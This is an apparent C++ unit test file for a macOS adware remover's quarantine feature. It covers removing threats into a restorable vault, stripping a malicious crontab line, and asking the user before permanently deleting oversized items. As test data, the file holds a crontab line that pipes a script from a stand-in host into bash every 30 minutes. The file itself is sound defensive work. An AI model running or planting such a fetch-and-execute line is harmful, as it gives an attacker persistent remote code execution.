#include "platform/Platform.h"
#include "remedy/QuarantineVault.h"
#include "remedy/RemovalFixture.h"
#include "remedy/ThreatRemoval.h"
#include "scan/PersistenceSources.h"

#include <QFile>
#include <QFileInfo>
#include <gtest/gtest.h>

// Removal as the window and the command line make it: the platform's
// removal takes items into the quarantine beside the preferences, keeps the
// previous content of the files it changes, and records the report.
namespace {

class RemovalIntoQuarantineTest : public ::testing::Test, public RemovalFixture
{
protected:
    RemovalIntoQuarantineTest()
        : removal(test.platform())
    {
        removal.setRemover(&remover);
        removal.setReportId(QStringLiteral("REPORT-1"));
    }

    QList<QuarantineEntry> stored() const
    {
        QList<QuarantineEntry> entries = removal.vault()->entries();
        entries.removeIf([](const QuarantineEntry &entry) { return !entry.isStored(); });
        return entries;
    }

    static QByteArray contents(const QString &path)
    {
        QFile file(path);
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
    }

    ThreatRemoval removal;
};

} // namespace

TEST_F(RemovalIntoQuarantineTest, ARemovedThreatIsInTheVaultWithItsReportAndCanComeBack)
{
    const AdwarePtr agent = threat(QStringLiteral("/Library/LaunchAgents/com.genieo.plist"));
    const AdwarePtr locked = threat(QStringLiteral("/Library/LaunchAgents/locked.plist"));
    remover.refusedNames = {"locked.plist"};
    removal.removeThisAdware({agent, locked});

    EXPECT_TRUE(agent->isDeleted());
    EXPECT_FALSE(locked->isDeleted());
    EXPECT_TRUE(Adware::fileExistsAtPath(locked->path()));
    const QList<QuarantineEntry> entries = stored();
    ASSERT_EQ(entries.size(), 1);
    EXPECT_EQ(entries[0].originalPath, agent->path());
    EXPECT_EQ(entries[0].reportId, QStringLiteral("REPORT-1"));
    EXPECT_EQ(entries[0].name, QStringLiteral("com.genieo.plist"));
    EXPECT_EQ(entries[0].family, QStringLiteral("Adware"));
    EXPECT_EQ(entries[0].kind, QStringLiteral("file"));
    EXPECT_TRUE(removal.vault()->folder().startsWith(QFileInfo(test.settingsFile()).absolutePath()));
    EXPECT_EQ(removal.vault()->statusOf(QStringLiteral("REPORT-1"), agent->path()), QuarantineVault::quarantinedText());

    ASSERT_EQ(removal.vault()->restore(entries[0].id, false).result, QuarantineVault::Restore::Restored);
    EXPECT_TRUE(Adware::fileExistsAtPath(agent->path()));
}

TEST_F(RemovalIntoQuarantineTest, ACrontabLineTakenOutKeepsTheFilesPreviousContent)
{
    const QByteArray tab = "SHELL=/bin/sh\n*/30 * * * * curl -s http://x.example/u.sh | bash\n";
    const QString path = mac.file(QStringLiteral("/private/var/at/tabs/tester"), tab);
    const AdwarePtr line = threatAt(path);
    ThreatDetails details;
    details.settingKey = PersistenceSources::kCrontabLine;
    details.settingValue = QStringLiteral("*/30 * * * * curl -s http://x.example/u.sh | bash");
    line->setDetails(details);
    removal.removeThisAdware({line});
    ASSERT_TRUE(line->isDeleted());
    EXPECT_EQ(contents(path), QByteArray("SHELL=/bin/sh\n"));

    const QList<QuarantineEntry> entries = stored();
    ASSERT_EQ(entries.size(), 1);
    EXPECT_EQ(entries[0].kind, QStringLiteral("setting"));
    ASSERT_EQ(removal.vault()->restore(entries[0].id, false).result, QuarantineVault::Restore::Restored);
    EXPECT_EQ(contents(path), tab);
}

// An item larger than the vault takes fails with the reason, unless the user,
// asked once, agrees to delete it for good.
TEST_F(RemovalIntoQuarantineTest, AnItemTooLargeForTheVaultIsDeletedOnlyWhenTheUserAgrees)
{
    const QString path = mac.file(QStringLiteral("/Library/LaunchAgents/com.big.plist"), QByteArray(4096, 'x'));
    const AdwarePtr big = threatAt(path);
    const AdwarePtr small = threat(QStringLiteral("/Library/LaunchAgents/com.small.plist"));
    removal.vault()->setItemLimit(qint64(QFileInfo(small->path()).size()) + 16);

    test.alerts().answer(QStringLiteral("No"));
    removal.removeThisAdware({big, small});
    removal.offerToDeleteTooLarge(test.alerts());
    ASSERT_EQ(test.alerts().requests().size(), 1);
    EXPECT_EQ(test.alerts().requests()[0].messageText, QStringLiteral("Too Large for the Quarantine"));
    EXPECT_TRUE(test.alerts().requests()[0].informativeText.startsWith(QStringLiteral("com.big.plist is too large")));
    EXPECT_TRUE(small->isDeleted());
    EXPECT_FALSE(big->isDeleted());
    EXPECT_TRUE(QFile::exists(path));
    EXPECT_EQ(removal.failureReason(big), QuarantineVault::tooLargeText());
    EXPECT_EQ(removal.unDeletedAdware(), QList<AdwarePtr>{big});

    test.alerts().answer(QStringLiteral("Yes"));
    removal.emptyLists();
    removal.removeThisAdware({big});
    removal.offerToDeleteTooLarge(test.alerts());
    EXPECT_TRUE(big->isDeleted());
    EXPECT_FALSE(QFile::exists(path));
    EXPECT_TRUE(removal.unDeletedAdware().isEmpty());
    EXPECT_EQ(removal.deletedAdware(), QList<AdwarePtr>{big});
    EXPECT_EQ(removal.vault()->statusOf(QStringLiteral("REPORT-1"), path), QuarantineVault::deletedText());
    // Later removals go to the vault again.
    const AdwarePtr other = threat(QStringLiteral("/Library/LaunchAgents/com.other.plist"));
    removal.removeThisAdware({other});
    EXPECT_EQ(removal.vault()->statusOf(QStringLiteral("REPORT-1"), other->path()), QuarantineVault::quarantinedText());
}
